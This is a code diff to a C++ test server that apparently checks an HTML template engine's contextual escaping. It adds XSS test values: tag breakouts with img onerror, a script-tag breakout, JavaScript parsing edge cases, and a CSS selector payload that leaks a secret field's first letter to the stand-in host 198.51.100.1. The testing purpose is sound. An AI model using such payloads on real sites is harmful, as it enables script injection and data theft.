@@ -94,7 +94,6 @@ tmpl::Value AttackValues() {
                     {"a/b", 1}})},
       {"div_re", call("div_re")},
       {"svg_title", js("svg_title")},
-      {"svg_style", js("svg_style")},
       {"svg_title_text", "</title><img src=x onerror=" + call("svg_title_text") + ">"},
       {"math_style", "</style><img src=x onerror=" + call("math_style") + ">"},
       {"animate", js("animate")},
@@ -112,6 +111,27 @@ tmpl::Value AttackValues() {
       {"regexp_class", "a-z]/\\^"},
       {"bogus", "\"><script>" + call("bogus") + "</script>"},
       {"js_html_comment", "\n" + call("js_html_comment")},
+      {"hashbang", call("hashbang")},
+      {"kw_of", call("kw_of")},
+      {"kw_extends", call("kw_extends")},
+      {"kw_default", call("kw_default")},
+      {"if_paren", call("if_paren")},
+      {"obj_div", call("obj_div")},
+      {"ws_nbsp", call("ws_nbsp")},
+      {"ws_bom", call("ws_bom")},
+      {"ws_ideographic", call("ws_ideographic")},
+      {"ls_close", call("ls_close")},
+      {"ps_comment", call("ps_comment")},
+      {"animate_list", "/ok;" + js("animate_list")},
+      {"svg_style_ok", "rgb(0, 128, 0)"},
+      // Restyles the page and sends the first letter of a field to another host.
+      {"svg_style",
+       "red} body { background: rgb(1, 2, 3) } #secret[value^=\"s\"] { background-image: "
+       "url(https://198.51.100.1/s) } x {"},
+      {"css_import", "data:text/css,body{background:rgb(1,2,3)}"},
+      {"css_escaped_url", js("css_escaped_url")},
+      {"css_image_set", js("css_image_set")},
+      {"data_on", "step one"},
   };
   return tmpl::Value::map(
       {{"P", tmpl::Value(std::move(p))}, {"Control", tmpl::Value::script("ran('control');")}, {"On", true}});
@@ -145,7 +165,12 @@ class PageServer {
     r.handle("GET /admin", [this](http::Request& q, http::Response& w) {
       fixture(q, w, "fixture_admin.html", test::ConsoleRecord(), true);
     });
-    r.handle("GET /attack", [this](http::Request&, http::Response& w) {
+    r.handle("GET /attack", [this](http::Request& q, http::Response& w) {
+      // A filtered @import URL ("#ZgotmplZ") loads the page itself as a style sheet.
+      if (q.headers.get("Sec-Fetch-Dest") == "style") {
+        w.headers.set("Content-Type", "text/css");
+        return;
+      }
       std::string html;
       if (auto r = attack_->execute(html, "attack_page.html", AttackValues()); !r)
         return core::write_plain_text(w, 500, "template error: " + r.error().message);
